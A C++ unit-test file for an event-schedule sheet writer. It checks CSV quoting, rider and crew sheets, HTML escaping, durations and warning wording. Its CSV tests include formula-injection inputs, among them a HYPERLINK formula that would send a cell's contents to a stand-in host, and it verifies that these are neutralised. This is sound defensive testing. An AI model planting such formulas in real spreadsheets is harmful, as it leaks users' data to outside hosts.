// Tests of the sheet's writers: CSV fields a spreadsheet takes as text, the CSV's
// columns, the riders' CSV, the rows of the crew sheets and cards from the
// first row, HTML text that stays text, and the words of each warning.
#include <gtest/gtest.h>

#include <algorithm>
#include <regex>
#include <string>
#include <vector>

#include "sheet/csv_writer.h"
#include "sheet/html_writer.h"
#include "sheet/sheet_text.h"
#include "test_support.h"

namespace {

// Pins the text that ends up in the sheet: quoted CSV fields, escaped HTML text, durations and the
// sentence for each warning. The tests call the text functions directly and share no state, and
// the tables compare whole strings, so a changed word or quote fails. Warnings are built by hand
// next to a schedule of one check, without a document being read.
TEST(CsvField, QuotedAndFormulasMadeText) {
  // Each field is quoted and its inner quotes are doubled. A text starting with =, +, -, @, tab or
  // carriage return also gets an apostrophe, so that a spreadsheet doesn't run it as a formula.
  // Plain signed numbers are exempt: -12.5 stays, but -12. has no digit behind the point and gets
  // one. In 5=5 the sign isn't first, so nothing is added.
  const struct {
    const char* text;
    const char* field;
  } kCases[] = {
      {"", "\"\""},
      {"Quarry gate", "\"Quarry gate\""},
      {"A, the \"fast\" one", "\"A, the \"\"fast\"\" one\""},
      {"=HYPERLINK(\"http://x/?\"&A1,\"Click\")",
       "\"'=HYPERLINK(\"\"http://x/?\"\"&A1,\"\"Click\"\")\""},
      {"+1+2", "\"'+1+2\""},
      {"-1+2", "\"'-1+2\""},
      {"@SUM(A1)", "\"'@SUM(A1)\""},
      {"\tx", "\"'\tx\""},
      {"\rx", "\"'\rx\""},
      {"-", "\"'-\""},
      {"-5", "\"-5\""},
      {"+5", "\"+5\""},
      {"-12.5", "\"-12.5\""},
      {"-12.", "\"'-12.\""},
      {"-5 km", "\"'-5 km\""},
      {"5=5", "\"5=5\""},
      {"Caf\u00e9 \u0420\u0443\u0441\u00a0\u20ac", "\"Caf\u00e9 \u0420\u0443\u0441\u00a0\u20ac\""},
  };
  for (const auto& c : kCases) EXPECT_EQ(c.field, CsvField(c.text)) << c.text;
}

// The start at 08:00 at the hall; check 1 20 km at 30 km/h (40 minutes) with
// fuel, terrain, two TTs, a note and a grade's finish; check 2 3 km at 36 km/h
// (5 minutes) with nothing else.
EventSchedule SmallEvent() {
  TiXmlDocument document;
  document.Parse(
      "<event><checks><check><open>8:00</open><location>Hall</location></check>"
      "<check><distance>20</distance><number>Check 1</number><average>30</average>"
      "<time>40</time><open>08:40</open><location>Quarry</location>"
      "<fuel position=\"after\">1</fuel><description><general>Forest</general><tt>1</tt>"
      "<tt>2</tt><warning>Deep ford</warning></description><finish><grade>A</grade></finish>"
      "</check><check><distance>3</distance><number>Check 2</number><average>36</average>"
      "<time>5</time><open>08:45</open><location>Ford</location></check></checks>"
      "<fuel-location><fuel>1</fuel></fuel-location></event>");
  EventSchedule schedule;
  ComputeSchedule(document, ScheduleLimits(), &schedule);
  return schedule;
}

TEST(CsvSheet, EachColumnWithAndWithoutRows) {
  const EventSchedule schedule = SmallEvent();
  SheetOptions options;
  EXPECT_EQ(
      "\"Check\",\"Location\",\"Terrain\",\"km\",\"Total km\",\"km/h\",\"Min\",\"Ride\",\"Opens\","
      "\"Fuel dump\",\"Fuel position\",\"km since fuel\",\"TTs\",\"Warnings\",\"Finishing grade\"\r\n"
      "\"Start\",\"Hall\",\"\",\"\",\"0\",\"\",\"\",\"0:00\",\"08:00\",\"\",\"\",\"\",\"\",\"\",\"\"\r\n"
      "\"Check 1\",\"Quarry\",\"Forest\",\"20\",\"20\",\"30\",\"40\",\"0:40\",\"08:40\",\"1\","
      "\"after\",\"20\",\"1, 2\",\"Deep ford\",\"A\"\r\n"
      "\"Check 2\",\"Ford\",\"\",\"3\",\"23\",\"36\",\"5\",\"0:45\",\"08:45\",\"\",\"\",\"\",\"\","
      "\"\",\"\"\r\n",
      CsvSheet(schedule, options));
  // With rows 0 to 3 and 60 minutes' late limit, each closes when row 3 is an
  // hour late: the closing time after the opening.
  options.rows = 3;
  const std::string csv = CsvSheet(schedule, options);
  const std::vector<std::string> closes = {"\"Closes\"", "\"09:03\"", "\"09:43\"", "\"09:48\""};
  size_t line = 0;
  for (size_t at = 0; at < csv.size(); at = csv.find("\r\n", at) + 2, ++line) {
    // The tenth field, after nine fields and their commas.
    size_t field = at;
    for (int k = 0; k < 9; ++k) field = csv.find(',', field) + 1;
    ASSERT_LT(line, closes.size());
    EXPECT_EQ(closes[line], csv.substr(field, csv.find(',', field) - field)) << line;
  }
  EXPECT_EQ(closes.size(), line);
}

TEST(RosterWarningText, EachKindWorded) {
  const struct {
    RosterWarning warning;
    const char* text;
  } kCases[] = {
      {{RosterWarningKind::kGradeNeverFinishes, "Z", 0, 0, {"5"}},
       "No check finishes grade \u201CZ\u201D of rider 5: the time card runs to the last check."},
      {{RosterWarningKind::kGradeNeverFinishes, "Z", 0, 0, {"5", "6", "8"}},
       "No check finishes grade \u201CZ\u201D of riders 5, 6 and 8: the time cards run to the "
       "last check."},
      {{RosterWarningKind::kGradeNeverFinishes, "", 0, 0, {"9"}},
       "rider 9 has no grade, so no check finishes it: the time card runs to the last check."},
      {{RosterWarningKind::kGradeNeverFinishes, "", 0, 0, {"9", "10"}},
       "riders 9 and 10 have no grade, so no check finishes it: the time cards run to the last "
       "check."},
      {{RosterWarningKind::kRowOverFull, "", 4, 3, {"1", "2", "3", "4"}},
       "Row 4 holds 4 riders, more than 3 a row (--per-row): riders 1, 2, 3 and 4."},
  };
  for (const auto& c : kCases) EXPECT_EQ(c.text, RosterWarningText(c.warning));
}

TEST(RiderCsv, PerRiderAndCheckToTheFinish) {
  const EventSchedule schedule = ScheduleOf(kHillEvent);
  const RaceDay day = DayOf(schedule,
                            "number;name;grade\n7;Ann;A\n12;\"=HYPERLINK(\"\"x\"\")\";B\n"
                            "-5;\"+Bo, \"\"Jr\"\"\";B\n@1;Tab;Z\n",
                            {0, 3});
  EXPECT_EQ(
      "number,name,grade,row,check,location,due\r\n"
      "\"7\",\"Ann\",\"A\",\"0\",\"Start\",\"Clubhouse\",\"08:00\"\r\n"
      "\"7\",\"Ann\",\"A\",\"0\",\"Check 1\",\"Quarry\",\"08:40\"\r\n"
      "\"7\",\"Ann\",\"A\",\"0\",\"Check 2\",\"Ridge\",\"09:10\"\r\n"
      "\"7\",\"Ann\",\"A\",\"0\",\"Check 3\",\"Ford\",\"09:55\"\r\n"
      "\"12\",\"'=HYPERLINK(\"\"x\"\")\",\"B\",\"0\",\"Start\",\"Clubhouse\",\"08:00\"\r\n"
      "\"12\",\"'=HYPERLINK(\"\"x\"\")\",\"B\",\"0\",\"Check 1\",\"Quarry\",\"08:40\"\r\n"
      "\"12\",\"'=HYPERLINK(\"\"x\"\")\",\"B\",\"0\",\"Check 2\",\"Ridge\",\"09:10\"\r\n"
      "\"-5\",\"'+Bo, \"\"Jr\"\"\",\"B\",\"0\",\"Start\",\"Clubhouse\",\"08:00\"\r\n"
      "\"-5\",\"'+Bo, \"\"Jr\"\"\",\"B\",\"0\",\"Check 1\",\"Quarry\",\"08:40\"\r\n"
      "\"-5\",\"'+Bo, \"\"Jr\"\"\",\"B\",\"0\",\"Check 2\",\"Ridge\",\"09:10\"\r\n"
      "\"'@1\",\"Tab\",\"Z\",\"1\",\"Start\",\"Clubhouse\",\"08:01\"\r\n"
      "\"'@1\",\"Tab\",\"Z\",\"1\",\"Check 1\",\"Quarry\",\"08:41\"\r\n"
      "\"'@1\",\"Tab\",\"Z\",\"1\",\"Check 2\",\"Ridge\",\"09:11\"\r\n"
      "\"'@1\",\"Tab\",\"Z\",\"1\",\"Check 3\",\"Ford\",\"09:56\"\r\n"
      "\"'@1\",\"Tab\",\"Z\",\"1\",\"Check 4\",\"Barn\",\"10:16\"\r\n",
      RiderCsv(day));
}

// The rows of a part of the page: every "<td>row</td>\n<td>hh:mm</td>" in it.
std::vector<std::string> DueRows(const std::string& part) {
  static const std::regex kRow("<td>([0-9]+)</td>\n<td>([0-9:]+)</td>");
  std::vector<std::string> rows;
  for (std::sregex_iterator it(part.begin(), part.end(), kRow), end; it != end; ++it) {
    rows.push_back((*it)[1].str() + " " + (*it)[2].str());
  }
  return rows;
}

TEST(HtmlSheet, RowsFromTheFirstToTheLast) {
  const EventSchedule schedule = SmallEvent();
  SheetOptions options;
  options.rows = 7;
  options.late = 30;
  for (const int first_row : {0, 1}) {
    options.first_row = first_row;
    const std::string page = HtmlSheet(schedule, options);
    // Each crew's times name the last row, due 7 minutes after the opening.
    EXPECT_NE(std::string::npos,
              page.find("<p class=\"crew-times\">Opens <strong>08:40</strong>; last row 7 due "
                        "<strong>08:47</strong>; closes <strong>09:17</strong> (late limit 30 "
                        "minutes).</p>"))
        << first_row;
    // The start's crew sheet holds every row from the first to the last, once.
    const size_t start = page.find("<section class=\"crew\">");
    const std::string sheet = page.substr(start, page.find("</section>", start) - start);
    std::vector<std::string> expected;
    for (int row = first_row; row <= 7; ++row)
      expected.push_back(std::to_string(row) + " 08:0" + std::to_string(row));
    std::vector<std::string> rows = DueRows(sheet);
    std::sort(rows.begin(), rows.end());
    EXPECT_EQ(expected, rows) << first_row;
    // A card for each row, the first's first.
    const size_t cards = page.find("<h2>Rider cards</h2>");
    ASSERT_NE(std::string::npos, cards);
    EXPECT_EQ(cards, page.rfind("<h2>", page.find("<strong>Row " + std::to_string(first_row) +
                                                  "</strong>")))
        << first_row;
    EXPECT_NE(std::string::npos,
              page.find("<strong>Row 7</strong>: <span class=\"due\"><b>Start</b> 08:07</span>"));
    EXPECT_EQ(first_row == 0, page.find("<strong>Row 0</strong>") != std::string::npos);
    EXPECT_EQ(std::string::npos, page.find("<strong>Row 8</strong>"));
  }
}

TEST(HtmlText, MarkupCharactersEscaped) {
  std::string out;
  // The & has to be escaped before or together with the others; done last, it would turn &lt; into
  // &amp;lt;.
  AppendHtmlText("a<b>&\"c\" \u00e9", &out);
  EXPECT_EQ("a&lt;b&gt;&amp;&quot;c&quot; \u00e9", out);
}

TEST(Duration, HoursAndMinutes) {
  const struct {
    // Hours don't wrap at a day, so 1500 gives 25:00. For -5 the hours are 0, which carries no
    // sign, so the minus must be written separately. The largest 32-bit value is 35791394 * 60 +
    // 7.
    long long minutes;
    const char* text;
  } kCases[] = {{0, "0:00"},
                {9, "0:09"},
                {60, "1:00"},
                {140, "2:20"},
                {1500, "25:00"},
                {-5, "-0:05"},
                {2147483647LL, "35791394:07"}};
  for (const auto& c : kCases) EXPECT_EQ(c.text, DurationText(c.minutes)) << c.minutes;
}

TEST(WarningText, EachKindWorded) {
  EventSchedule s;
  s.checks.resize(1);
  s.checks[0].label = "Check 3";
  using W = Warning;
  const struct {
    Warning warning;
    const char* text;
    // clang-format off
  } kCases[] = {
      {{0, W::DistanceReadAs{"12.5", 12}}, "Check 3: the distance \u201C12.5\u201D is read as 12 km."},
      {{0, W::SpeedReadAs{"abc", 0}}, "Check 3: the average speed \u201C" "abc\u201D is read as 0 km/h."},
      {{0, W::NoRideTime{0}},
       "Check 3: the average speed is 0 km/h, so the schedule gives this check no ride time."},
      {{0, W::SpeedAbove{480, 60}}, "Check 3: the average speed 480 km/h is above 60 km/h."},
      {{0, W::RideTimeStored{"203", 200, 100, 30}},
       "Check 3: the ride time \u201C203\u201D minutes is stored, but the schedule used 200 (100 km at 30 km/h)."},
      {{0, W::TooClose{3, 5, ""}}, "Check 3 is 3 km from the start, closer than 5 km."},
      {{0, W::TooClose{3, 5, "Check 2"}}, "Check 3 is 3 km from Check 2, closer than 5 km."},
      {{0, W::FuelRange{84, 80, "Check 1", false}},
       "Check 3: 84 km without fuel since Check 1, more than the fuel range of 80 km."},
      {{0, W::FuelRange{84, 80, "", true}},
       "Check 3: 84 km without fuel since the start, more than the fuel range of 80 km (to the last check)."},
      {{0, W::FuelDumpNotListed{"4"}}, "Check 3: fuel dump 4 is not in the list of fuel dumps."},
      {{0, W::FuelNoPosition{"1"}}, "Check 3: fuel dump 1 has no position, before or after the check."},
      {{0, W::FuelPositionUnknown{"befor"}},
       "Check 3: the fuel position \u201C" "befor\u201D is neither before nor after."},
      {{0, W::TtNotListed{"9"}}, "Check 3: TT 9 is not in the list of TTs."},
      {{0, W::GradeTwice{"A", "Check 2"}}, "Grade A finishes at Check 3 and already at Check 2."},
      {{0, W::FinishTimeStored{"Expert, Clubman", "99:99", 160}},
       "Check 3: the finish of grade Expert, Clubman stores the total time \u201C" "99:99\u201D, but the schedule rides 2:40 to it."},
      {{0, W::FinishDistanceStored{"A", "777", 80}},
       "Check 3: the finish of grade A stores the total distance \u201C" "777\u201D, but the schedule has 80 km to it."},
      {{0, W::NoOpeningTime{605}},
       "Check 3 has no opening time in hh:mm form; the sheet uses 10:05 from its distance and speed."},
      {{0, W::OpensDiffer{420, 600}}, "Check 3 opens at 07:00 in the document, but at 10:00 by its distance and speed."},
      {{0, W::OpensBefore{521, 560, "Check 2"}}, "Check 3 opens at 08:41, before Check 2 (09:20)."},
      {{0, W::OpensBefore{1439, 0, ""}}, "Check 3 opens at 23:59, before the start (00:00)."},
      {{-1, W::StartTimeNotClock{"8.30", true}},
       "Start: the start time \u201C" "8.30\u201D is not in hh:mm form; rallyplan then keeps the current minute."},
      {{-1, W::StartTimeNotClock{"noon", false}},
       "Start: the start time \u201Cnoon\u201D is not in hh:mm form; rallyplan then keeps the current hour and "
       "minute."},
      {{-1, W::NoStartTime{}}, "Start: no start time."},
      {{-1, W::FuelDumpUnused{"2"}}, "Fuel dump 2 is in the list of fuel dumps but at no check."},
      {{-1, W::TtUnused{"1"}}, "TT 1 is in the list of TTs but in no check\u2019s section."},
      {{-1, W::NoStartCheck{""}}, "No start check: the document lists no checks, so the sheet has no schedule."},
  };
  // clang-format on
  for (const auto& c : kCases) EXPECT_EQ(c.text, WarningText(s, c.warning));
  EXPECT_NE(
      std::string::npos,
      WarningText(s, {-1, W::NoStartCheck{"Check 1"}}).find("The schedule starts from Check 1."));
}

}  // namespace
